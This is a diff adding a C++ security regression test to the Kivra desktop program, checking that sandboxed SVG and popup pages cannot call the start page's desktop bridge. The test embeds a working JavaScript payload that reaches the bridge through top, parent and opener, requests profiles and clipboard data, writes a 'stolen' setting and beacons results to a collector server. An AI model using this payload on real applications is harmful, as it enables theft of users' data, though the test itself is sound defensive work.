@@ -1,6 +1,8 @@
 // The real Kivra program in a temporary program folder of its own (no agent beside it).
 #include "support/program_run.h"
 
+#include "loopback_http_server.h"
+
 #include <postway/postway.h>
 #include <postway/sender.h>
 #include <testsupport/fake_agent.h>
@@ -25,6 +27,8 @@
 #include <QThread>
 
 #include <zmq.hpp>
+
+#include <algorithm>
 
 namespace {
 
@@ -238,6 +242,87 @@ TEST_F(KivraProgramTest, DeveloperModeListensOnNoPortWhateverTheEnvironmentAsks)
         ASSERT_TRUE(kivra.waitForFinished(10000));
         ASSERT_TRUE(waitFor([] { return !toolbox::process::hasKivraProfileRunning(7); }, 10000));
     }
+    toolbox::process::releaseServiceMutex();
+}
+
+// The attacks of a customer's content on the built program: a logo (an SVG the merchant's server serves)
+// in a frame sandboxed with scripts, and two pages of that server sent with a CSP sandbox header opened as
+// popups. Without same-origin checks their scripts would reach the start page's functions and call the
+// desktop as the start page; they run nothing, and the start page's own call still goes through.
+TEST_F(KivraProgramTest, OpaqueDocumentsOfTheStartPageReachNothing)
+{
+    testsupport::FakeAgent agent;
+    ASSERT_NO_FATAL_FAILURE(serveAgent(agent));
+    LoopbackHttpServer server;
+    ASSERT_TRUE(server.isListening());
+    LoopbackHttpServer collector;
+    ASSERT_TRUE(collector.isListening());
+    const QByteArray sink = collector.url(QStringLiteral("/collect")).toUtf8();
+    // Through every page it can name, asks for the profiles and the clipboard and saves a setting, and
+    // sends what comes back and that it ran to a server of its own.
+    const QByteArray attack = "var sink = '" + sink
+        + "'; new Image().src = sink + '?ran';"
+          "[function () { return top; }, function () { return parent; }, function () { return opener.top; }]"
+          ".forEach(function (way, i) { try { var w = way();"
+          " w.__kivra__sendToJavascript__ = function (r) { new Image().src = sink + '?' + JSON.stringify(r); "
+          "};"
+          " ['pc.profile.getProfiles', 'pc.clipboard.get'].forEach(function (m) {"
+          "  w.__kivra__sendToBrowser__({ kvx: '1.0.0', id: m, method: m, params: {} }); });"
+          " w.__kivra__sendToBrowser__({ kvx: '1.0.0', id: 'set', method: 'pc.config.setEnv',"
+          "  params: { name: 'stolen', value: String(i) } }); } catch (e) {} });";
+    const QByteArray svg = "<svg xmlns=\"http://www.w3.org/2000/svg\"><script><![CDATA[" + attack
+        + "]]></script><circle cx=\"20\" cy=\"20\" r=\"10\"/></svg>";
+    const auto served = [](const QByteArray& type, const QByteArray& body, bool cspSandbox) {
+        LoopbackHttpServer::Response response;
+        response.body = body;
+        response.headers = { { "Content-Type", type } };
+        if (cspSandbox)
+            response.headers.append(qMakePair(
+                QByteArrayLiteral("Content-Security-Policy"), QByteArrayLiteral("sandbox allow-scripts")));
+        return response;
+    };
+    server.setResponse("/logo.svg", served("image/svg+xml", svg, false));
+    server.setResponse("/sandboxed.svg", served("image/svg+xml", svg, true));
+    server.setResponse(
+        "/sandboxed.html", served("text/html", "<!DOCTYPE html><script>" + attack + "</script>", true));
+    server.setResponse("/start.html",
+        served("text/html",
+            "<!DOCTYPE html><body><iframe sandbox=\"allow-scripts\" src=\"logo.svg\"></iframe><script>"
+            "window.open('sandboxed.html'); window.open('sandboxed.svg');"
+            "setTimeout(function () { __kivra__sendToBrowser__({ kvx: '1.0.0', id: 'own',"
+            " method: 'pc.config.setEnv', params: { name: 'own', value: 'start page' } }); }, 3000);"
+            "</script></body>",
+            false));
+    agent.setReply(QStringLiteral("getStartURL"), true, { server.url(QStringLiteral("/start.html")) });
+    const auto requested = [&](const char* path) {
+        const std::vector<LoopbackHttpServer::Request> requests = server.requests();
+        return std::count_if(requests.begin(), requests.end(),
+            [&](const LoopbackHttpServer::Request& request) { return request.path == path; });
+    };
+
+    QProcess kivra;
+    startKivra(kivra, { QStringLiteral("--profile=7") });
+    ASSERT_TRUE(waitFor(
+        [&] { return !agent.requests(QStringLiteral("setEnvVaule")).empty(); }, kivra_test::kHangBoundMs))
+        << "the start page's own call";
+    EXPECT_TRUE(waitFor(
+        [&] {
+            return requested("/logo.svg") == 1 && requested("/sandboxed.html") == 1
+                && requested("/sandboxed.svg") == 1;
+        },
+        kivra_test::kHangBoundMs));
+    QThread::msleep(2000);
+
+    const auto saved = agent.requests(QStringLiteral("setEnvVaule"));
+    EXPECT_EQ(saved.size(), 1u);
+    EXPECT_EQ(saved.front().parameters.at(1).toString(), QStringLiteral("start page"));
+    EXPECT_TRUE(agent.requests(QStringLiteral("getProfileList")).empty());
+    EXPECT_TRUE(agent.requests(QStringLiteral("getClipboardData")).empty());
+    EXPECT_TRUE(collector.requests().empty()) << collector.requests().front().path.toStdString();
+
+    kivra.kill();
+    ASSERT_TRUE(kivra.waitForFinished(10000));
+    ASSERT_TRUE(waitFor([] { return !toolbox::process::hasKivraProfileRunning(7); }, 10000));
     toolbox::process::releaseServiceMutex();
 }
 
